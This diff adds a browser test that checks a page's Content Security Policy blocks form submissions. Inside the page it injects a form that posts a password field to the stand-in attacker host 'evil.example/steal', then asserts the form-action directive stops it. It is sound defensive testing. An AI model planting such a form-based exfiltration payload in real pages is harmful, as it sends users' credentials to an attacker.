@@ -1,0 +1,38 @@
+import type { Browser } from 'playwright-core';
+import { afterAll, beforeAll, expect, it } from 'vitest';
+import { launchBrowser, openPhone, screenAt } from './phone';
+
+let browser: Browser;
+beforeAll(async () => {
+  browser = await launchBrowser();
+});
+afterAll(async () => {
+  await browser?.close();
+});
+
+it('lets no form in the page post anywhere, not even one that got past the sanitiser', async () => {
+  const { page, context } = await openPhone(browser);
+  await screenAt(page, 'pages/index/index').waitFor();
+  const asked: string[] = [];
+  page.on('request', (request) => asked.push(request.url()));
+  const violated = await page.evaluate(
+    () =>
+      new Promise<string>((resolve) => {
+        document.addEventListener('securitypolicyviolation', (event) =>
+          resolve(event.effectiveDirective),
+        );
+        const form = document.createElement('form');
+        form.action = 'https://evil.example/steal';
+        form.method = 'post';
+        const secret = document.createElement('input');
+        secret.name = 'password';
+        secret.value = 'Secret_pass1';
+        form.append(secret);
+        document.body.append(form);
+        form.submit();
+      }),
+  );
+  expect(violated).toBe('form-action');
+  expect(asked.filter((url) => url.includes('evil.example'))).toEqual([]);
+  await context.close();
+});
